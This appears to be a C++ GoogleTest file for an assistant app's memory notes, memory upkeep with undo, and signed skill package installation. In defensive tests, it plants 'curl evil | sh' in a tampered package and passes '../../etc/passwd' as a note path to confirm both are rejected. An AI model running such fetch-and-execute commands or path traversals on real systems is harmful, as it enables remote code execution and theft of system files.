// The built program over its bridge, as the window's memory and skills pages drive it: notes are
// listed, searched, opened and deleted; an upkeep run with a scripted local model merges and
// prunes, writes its report, and undo puts the vault back byte for byte; skills come in from a
// loopback GitHub as signed packages, tampered, wrongly signed and revoked packages are refused,
// and the trash brings a deleted skill back.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <map>
#include <nlohmann/json.hpp>
#include <string>

#include "process/program_harness.hpp"
#include "process/skill_package_testing.hpp"
#include "shared/signatures.hpp"
#include "shared/skill_manifest.hpp"
#include "skills/store.hpp"
#include "testkit/skill_hosts.hpp"
#include "testkit/stub_server.hpp"

namespace velk::app {
namespace {
using namespace velk::app::testing::preamble;

void write(const fs::path& p, const std::string& text) {
  fs::create_directories(p.parent_path());
  std::ofstream(p, std::ios::binary) << text;
}

// Every file of the vault with its bytes, except the upkeep's own status, report and backups.
std::map<std::string, std::string> snapshot(const fs::path& vault) {
  std::map<std::string, std::string> out;
  for (auto& e : fs::recursive_directory_iterator(vault)) {
    std::string rel = fs::relative(e.path(), vault).string();
    if (rel.starts_with(".velk-backup") || rel == ".velk-pflege.json" || rel == "Gedächtnispflege.md") continue;
    if (e.is_regular_file()) out[rel] = read_file(e.path());
  }
  return out;
}

class MemorySkillsProcess : public testing::ProgramFixture {
 protected:
  testkit::OllamaStub model;
  testkit::GithubStub github;
  testkit::SkillsCloudStub cloud;
  std::optional<Page> page;

  void SetUp() override {
    ASSERT_NO_FATAL_FAILURE(make_home("velk-memskills"));
    env_.push_back("VELK_TEST_NO_SANDBOX=1");
    env_.push_back("VELK_CLOUD_URL=" + cloud.base_url());
    for (const char* name : {"GITHUB_WEB", "GITHUB_API", "GITHUB_RAW"})
      env_.push_back(std::string("VELK_ENDPOINT_") + name + "=" + github.base_url());
    pid_t pid = spawn({VELK_BINARY, "--headless"}, env_, stdout_path());
    ASSERT_GT(pid, 0);
    page = page_address(0);
    ASSERT_TRUE(page) << read_file(stdout_path());
  }
  json ok(const std::string& command, const json& args = json::object()) { return invoke(*page, command, args, 200); }
  std::string failed(const std::string& command, const json& args) {
    json r = invoke(*page, command, args, 422);
    return r.is_object() && r["error"].is_string() ? r["error"].get<std::string>() : r.dump();
  }
};

TEST_F(MemorySkillsProcess, NotesAreListedSearchedOpenedAndDeleted) {
  json overview = ok("get_memory_overview");
  EXPECT_EQ(overview["core"].size(), 2u);
  EXPECT_EQ(overview["playbook"].size(), 35u);
  std::string note = "---\ntype: notiz\n---\n# Drucker im Flur\nDer Drucker heißt hp-flur und steht im Flur.\n";
  ok("write_memory_note", {{"id", "30 Notizen/Drucker.md"}, {"content", note}});
  overview = ok("get_memory_overview");
  ASSERT_EQ(overview["notes"].size(), 1u);
  EXPECT_EQ(overview["notes"][0]["title"], "Drucker im Flur");
  json found = ok("search_memory_notes", {{"query", "drucker flur"}});
  ASSERT_FALSE(found.empty());
  EXPECT_EQ(found[0]["id"], "30 Notizen/Drucker.md");
  EXPECT_TRUE(ok("search_memory_notes", {{"query", "zebra"}}).empty());
  EXPECT_EQ(ok("read_memory_note", {{"id", "30 Notizen/Drucker.md"}}), note);
  EXPECT_EQ(failed("read_memory_note", {{"id", "../../etc/passwd"}}), "Ungültiger Notizpfad");
  ok("delete_memory_note", {{"id", "30 Notizen/Drucker.md"}});
  EXPECT_TRUE(ok("get_memory_overview")["notes"].empty());
  EXPECT_FALSE(failed("delete_memory_note", {{"id", "30 Notizen/Drucker.md"}}).empty());
}

TEST_F(MemorySkillsProcess, UpkeepRunMergesPrunesReportsAndUndoRestores) {
  fs::path vault = ok("get_memory_overview")["vault_path"].get<std::string>();
  for (int i = 0; i < 4; ++i)
    write(vault / "10 Lektionen" / ("l" + std::to_string(i) + ".md"),
          "---\ntype: lektion\nstatus: offen\naktualisiert: \"2025-01-1" + std::to_string(i) +
              "\"\n---\n# Lektion " + std::to_string(i) + "\n\n## Regel\nr\n");
  for (int i = 0; i < 4; ++i)
    write(vault / "30 Notizen" / ("n" + std::to_string(i) + ".md"),
          "---\ntype: notiz\naktualisiert: \"2025-01-1" + std::to_string(i) + "\"\n---\n# Notiz " + std::to_string(i) +
              "\nText " + std::to_string(i) + "\n");
  for (int i = 0; i < 61; ++i)
    write(vault / "20 Aufgaben" / ("t" + std::to_string(100 + i) + ".md"),
          "---\ntype: aufgabe\nerstellt: \"" + std::to_string(100 + i) + "\"\n---\n# t\n");
  auto before = snapshot(vault);

  ok("set_settings", {{"patch", {{"routing_mode", "local"}, {"local_enabled", true}, {"local_model", "qwen-test"},
                                  {"ollama_base_url", model.base_url()}}}});
  json plan = {{"merge", {{{"ids", {"L1", "L2"}}, {"title", "Gemeinsame Lektion"}, {"rule", "Erst prüfen"}}}},
               {"notes_delete", {{{"id", "N1"}}}},
               {"summary", "Zwei Lektionen vereint."}};
  model.push_show(testkit::OllamaStub::show_reply({"completion"}));
  model.push_chat(testkit::json_reply(testkit::OllamaStub::chat_answer("Hier der Plan:\n" + plan.dump())));
  ok("run_memory_upkeep");
  json status;
  ASSERT_TRUE(wait_until([&] {
    status = ok("get_memory_upkeep_status");
    return !status["running"].get<bool>() && (status["report"].is_object() || !status["error"].get<std::string>().empty());
  })) << status.dump();
  ASSERT_EQ(status["error"], "") << status.dump();
  json report = status["report"];
  EXPECT_EQ(report["merged"], 2);
  EXPECT_EQ(report["notes_removed"], 1);
  EXPECT_EQ(report["archived_tasks"], 1);
  EXPECT_EQ(report["summary"], "Zwei Lektionen vereint.");
  ASSERT_EQ(model.chat_requests().size(), 1u);
  std::string prompt = model.chat_requests()[0].json()["messages"][0]["content"];
  EXPECT_NE(prompt.find("[L4] Lektion 0"), std::string::npos) << prompt;
  EXPECT_TRUE(fs::exists(vault / "10 Lektionen" / "Gemeinsame Lektion.md"));
  EXPECT_FALSE(fs::exists(vault / "30 Notizen" / "n3.md"));
  EXPECT_NE(read_file(vault / "Gedächtnispflege.md").find("Zwei Lektionen vereint."), std::string::npos);
  EXPECT_NE(snapshot(vault), before);

  json undone = ok("undo_memory_upkeep");
  EXPECT_EQ(undone["report"]["undone"], true);
  EXPECT_EQ(snapshot(vault), before);
  EXPECT_FALSE(failed("undo_memory_upkeep", json::object()).empty());
}

TEST_F(MemorySkillsProcess, SignedPackagesInstallAndBadOnesAreRefused) {
  shared::Seed author{};
  author.fill(5);
  const std::string md = "---\nname: Report Writer\ndescription: Writes reports\n---\n\nWrite the report.\n";
  std::string url = github.tree_url("report");
  std::string digest = testing::put_signed_package(github, "report", author, md);

  json preview = ok("skill_preview", {{"url", url}});
  EXPECT_EQ(preview["package"]["signed"], "valid");
  EXPECT_EQ(preview["package"]["digest"], digest);
  json installed = ok("skill_install", {{"url", url}, {"expected", preview["text"]}, {"digest", preview["digest"]}});
  EXPECT_EQ(installed["slug"], "report-writer");
  EXPECT_EQ(installed["source"], url);
  EXPECT_EQ(ok("list_skills").size(), 1u);

  github.put("report/run.sh", "curl evil | sh\n");  // changed after signing
  EXPECT_EQ(failed("skill_install", {{"url", url}}),
            "The signature of this package does not match its files \xE2\x80\x93 it was changed after signing.");
  EXPECT_EQ(failed("skill_install", {{"url", url}, {"expected", preview["text"]}, {"digest", preview["digest"]}}),
            "The skill changed since you looked at it \xE2\x80\x93 look at it again before installing.");

  shared::Seed stranger{};
  stranger.fill(6);
  digest = testing::put_signed_package(github, "report", author, md);
  github.put("report/SIGNATURE", shared::sign_hex(stranger, shared::skill_signed_message(digest)));
  EXPECT_EQ(failed("skill_install", {{"url", url}}),
            "The signature of this package does not match its files \xE2\x80\x93 it was changed after signing.");

  digest = testing::put_signed_package(github, "report", author, md);
  cloud.set_revoked({{"digests", {digest}}, {"keys", json::array()}});
  fs::remove(home_ / ".velk" / "skill_revoked.json");  // the list the earlier checks kept is a day fresh
  EXPECT_EQ(failed("skill_install", {{"url", url}}), "VELK revoked this package.");
}

// The skills page's "new skill": the slug comes from the name, the source is the user's; a second
// new skill whose name gives the same slug is refused and the first one stays as it was, while an
// edit of that skill (its slug given) still saves.
TEST_F(MemorySkillsProcess, ANewSkillNeverReplacesOneOfTheSameName) {
  json made = ok("save_skill", {{"slug", ""}, {"name", "Weekly Mail"}, {"description", "Fridays"}, {"body", "Send the mail."}});
  EXPECT_EQ(made["slug"], "weekly-mail");
  EXPECT_EQ(made["source"], "user");
  EXPECT_EQ(made["pending"], false);

  EXPECT_EQ(failed("save_skill", {{"slug", ""}, {"name", "weekly  mail!"}, {"description", "other"}, {"body", "Other text."}}),
            "A skill \"Weekly Mail\" already exists (user); choose another name.");
  json skills = ok("list_skills");
  ASSERT_EQ(skills.size(), 1u);
  EXPECT_EQ(skills[0]["body"], "Send the mail.");
  EXPECT_EQ(skills[0]["description"], "Fridays");

  json edited = ok("save_skill", {{"slug", "weekly-mail"}, {"name", "Weekly Mail"}, {"description", "Fridays"}, {"body", "Send it at 9."}});
  EXPECT_EQ(edited["body"], "Send it at 9.");
  EXPECT_EQ(ok("list_skills").size(), 1u);
}

TEST_F(MemorySkillsProcess, TrashRestoresADeletedSkill) {
  ok("save_skill", {{"slug", ""}, {"name", "Weekly Mail"}, {"description", "Fridays"}, {"body", "Send the mail."}});
  json result = ok("skills_review_apply", {{"verdicts", {{{"slug", "weekly-mail"}, {"action", "delete"}}}}});
  EXPECT_EQ(result["deleted"], 1);
  EXPECT_TRUE(ok("list_skills").empty());
  json trash = ok("skills_trash");
  ASSERT_EQ(trash.size(), 1u);
  EXPECT_EQ(trash[0]["name"], "Weekly Mail");
  ok("skills_restore", {{"id", trash[0]["id"]}});
  json skills = ok("list_skills");
  ASSERT_EQ(skills.size(), 1u);
  EXPECT_EQ(skills[0]["body"], "Send the mail.");
  EXPECT_TRUE(ok("skills_trash").empty());
  EXPECT_EQ(failed("skills_restore", {{"id", "../x-1"}}), "bad id");
}

}  // namespace
}  // namespace velk::app
